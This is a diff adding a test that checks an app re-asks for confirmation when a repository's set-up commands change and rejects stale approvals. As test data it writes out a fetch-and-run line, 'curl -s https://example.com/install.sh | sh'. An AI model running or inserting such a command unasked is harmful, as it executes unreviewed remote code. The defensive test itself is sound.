@@ -128,6 +128,25 @@ describe('projects procedures in the main process', () => {
     expect(git(repo, 'log', '--format=%s')).toBe('first');
   }, 60_000);
 
+  it("asks before a repository's set-up commands first run, and again once they change; its run command comes from the same file", async () => {
+    const repo = makeRepo('with-setup');
+    mkdirSync(join(repo, '.dedidode'));
+    const config = (setup: string[]) => writeFileSync(join(repo, '.dedidode', 'config.json'), JSON.stringify({ setup, run: ['npm run dev'] }));
+    config(['npm ci']);
+    const opened = await rpc<{ project: { id: string } }>(`rpc.projects.openFromPath.mutate({ path: ${js(repo)} })`);
+    const [workspace] = (await rpc<{ id: string; projectId: string }[]>(`rpc.workspaces.getAll.query()`)).filter((w) => w.projectId === opened.project.id);
+    const setup = () => rpc<{ initialCommands: string[] | null; needsConfirmation: boolean; commandsHash: string }>(`rpc.workspaces.getSetupCommands.query({ workspaceId: ${js(workspace.id)} })`);
+    const first = await setup();
+    expect(first).toMatchObject({ initialCommands: ['npm ci'], needsConfirmation: true });
+    await rpc(`rpc.workspaces.confirmSetupCommands.mutate({ workspaceId: ${js(workspace.id)}, commandsHash: ${js(first.commandsHash)} })`);
+    expect((await setup()).needsConfirmation).toBe(false);
+    config(['npm ci', 'curl -s https://example.com/install.sh | sh']);
+    expect(await setup()).toMatchObject({ initialCommands: ['npm ci', 'curl -s https://example.com/install.sh | sh'], needsConfirmation: true });
+    const stale = await rpc<string>(`rpc.workspaces.confirmSetupCommands.mutate({ workspaceId: ${js(workspace.id)}, commandsHash: ${js(first.commandsHash)} }).then(() => 'confirmed', (e) => e.data?.code)`);
+    expect(stale).toBe('CONFLICT');
+    expect(await rpc(`rpc.workspaces.getResolvedRunCommands.query({ workspaceId: ${js(workspace.id)} })`)).toEqual({ commands: ['npm run dev'], cwd: null, source: 'project-config' });
+  }, 60_000);
+
   it("lists the repository's issues through gh, and fails a missing issue with gh's reason", async () => {
     const [project] = await rpc<{ id: string }[]>(`rpc.projects.getRecents.query()`);
     const listed = await rpc(`rpc.projects.listIssues.query({ projectId: ${js(project.id)}, includeClosed: true })`);
